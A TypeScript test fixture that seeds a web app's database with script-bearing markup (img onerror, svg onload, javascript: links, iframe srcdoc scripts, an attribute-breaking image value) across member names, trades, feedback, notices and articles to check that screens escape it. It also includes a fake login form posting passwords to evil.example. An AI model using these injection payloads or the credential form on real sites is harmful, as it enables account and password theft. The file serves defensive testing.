/*
 * Script-bearing text written straight into the test server's database: two members whose names,
 * trades, accounts, feedback, ledger notes and bookings carry markup, and a notice and a help
 * article whose bodies carry it. `remove` takes it all out again, so other browser tests see the
 * demo data as seeded.
 */
import { dirname, join } from 'node:path'
import { inject } from 'vitest'
import { connect } from '../../server/domain/db.ts'

/** Each one, if it ran, counts itself in window.__hit (or the parent's). */
export const PAYLOADS = {
  img: `<img src=x onerror="window.__hit=(window.__hit||0)+1">`,
  svg: `<svg onload="window.__hit=(window.__hit||0)+1"></svg>`,
  link: `<a href="javascript:window.__hit=(window.__hit||0)+1">点我领奖</a>`,
  iframe: `<iframe srcdoc="<script>parent.__hit=(parent.__hit||0)+1</script>"></iframe>`,
  form: `<form action="https://evil.example/steal"><input type="password" name="pw" placeholder="请输入登录密码"><button>登录</button></form>`,
}
const ALL = Object.values(PAYLOADS).join('')

/** The hostile member logs in with this phone and the demo member's password. */
export const HOSTILE_PHONE = '13900000666'
export const HOSTILE_PASSWORD = 'demo123'

export interface HostileSeed {
  tradeid: number
  feedbackId: number
  noticeId: number
  articleId: number
  /** The texts as the screens must show them, literally. */
  names: { member: string; referral: string; pet: string; feedback: string; note: string; booking: string; holder: string }
  remove: () => void
}

export function seedHostile(): HostileSeed {
  const db = connect(join(dirname(inject('serverLog')), 'data', 'vellarin.db'))
  const now = Math.floor(Date.now() / 1000)
  const demo = db.prepare("SELECT id, password_hash, paypass_hash FROM members WHERE username = 'demo'").get() as {
    id: number
    password_hash: string
    paypass_hash: string
  }
  const names = {
    member: `${PAYLOADS.svg}买家`,
    referral: `${PAYLOADS.img}卖家`,
    pet: `${PAYLOADS.img}猫`,
    feedback: `${PAYLOADS.link}反馈`,
    note: `${PAYLOADS.iframe}备注`,
    booking: `${PAYLOADS.svg}预约`,
    holder: `${PAYLOADS.form}户名`,
  }
  const addMember = db.prepare(
    'INSERT INTO members (username, phone, password_hash, paypass_hash, referrer_id, created_at) VALUES (?, ?, ?, ?, ?, ?)',
  )
  const seed = db.transaction(() => {
    const buyer = Number(addMember.run(names.member, HOSTILE_PHONE, demo.password_hash, demo.paypass_hash, demo.id, now).lastInsertRowid)
    const seller = Number(addMember.run(names.referral, '13900000667', demo.password_hash, demo.paypass_hash, buyer, now).lastInsertRowid)
    db.prepare("INSERT INTO payment_accounts (member_id, kind, account, holder, bank, updated_at) VALUES (?, 'bank', ?, ?, ?, ?)").run(
      seller,
      `6222${PAYLOADS.img}`,
      names.holder,
      `${PAYLOADS.link}银行`,
      now,
    )
    const tradeid = Number(
      db
        .prepare(
          `INSERT INTO trades (trade_sn, star_id, star_name, img, buyer_id, seller_id, price, period, staratio, status, created_at, end_at)
           VALUES (?, 1, ?, 'x" onerror="window.__hit=1', ?, ?, '360.00', '5', '12%', 1, ?, ?)`,
        )
        .run(`T${now}666`, names.pet, buyer, seller, now, now + 3600).lastInsertRowid,
    )
    const feedbackId = Number(
      db
        .prepare(
          `INSERT INTO feedback (member_id, title, content, image, created_at, adminname, reply, replied_at) VALUES (?, ?, ?, '', ?, ?, ?, ?)`,
        )
        .run(buyer, names.feedback, `${ALL}内容`, now, `${PAYLOADS.svg}客服`, `${ALL}回复`, now).lastInsertRowid,
    )
    db.prepare("INSERT INTO ledger_entries (member_id, ledger, cents, note, created_at) VALUES (?, 'bamboo', 500, ?, ?)").run(
      buyer,
      names.note,
      now,
    )
    db.prepare('INSERT INTO market_actions (member_id, star_id, star_name, status, amount, created_at) VALUES (?, 1, ?, 1, ?, ?)').run(
      buyer,
      names.booking,
      '5.00',
      now,
    )
    const noticeId = Number(
      db
        .prepare('INSERT INTO notices (title, content, senddate) VALUES (?, ?, ?)')
        .run(`${PAYLOADS.img}通知`, `<p>正文</p>${ALL}`, now + 60).lastInsertRowid,
    )
    const articleId = Number(
      db
        .prepare('INSERT INTO articles (title, content, created_at) VALUES (?, ?, ?)')
        .run(`${PAYLOADS.svg}文章`, `<p>正文</p>${ALL}`, now + 60).lastInsertRowid,
    )
    return { buyer, seller, tradeid, feedbackId, noticeId, articleId }
  })
  const ids = seed()
  const remove = () => {
    db.transaction(() => {
      const members = [ids.buyer, ids.seller]
      for (const table of ['sessions', 'payment_accounts', 'ledger_entries', 'market_actions', 'feedback']) {
        db.prepare(`DELETE FROM ${table} WHERE member_id IN (?, ?)`).run(...members)
      }
      db.prepare('DELETE FROM trades WHERE id = ?').run(ids.tradeid)
      db.prepare('DELETE FROM notices WHERE id = ?').run(ids.noticeId)
      db.prepare('DELETE FROM articles WHERE id = ?').run(ids.articleId)
      db.prepare('DELETE FROM members WHERE id IN (?, ?)').run(ids.seller, ids.buyer)
    })()
    db.close()
  }
  return { tradeid: ids.tradeid, feedbackId: ids.feedbackId, noticeId: ids.noticeId, articleId: ids.articleId, names, remove }
}
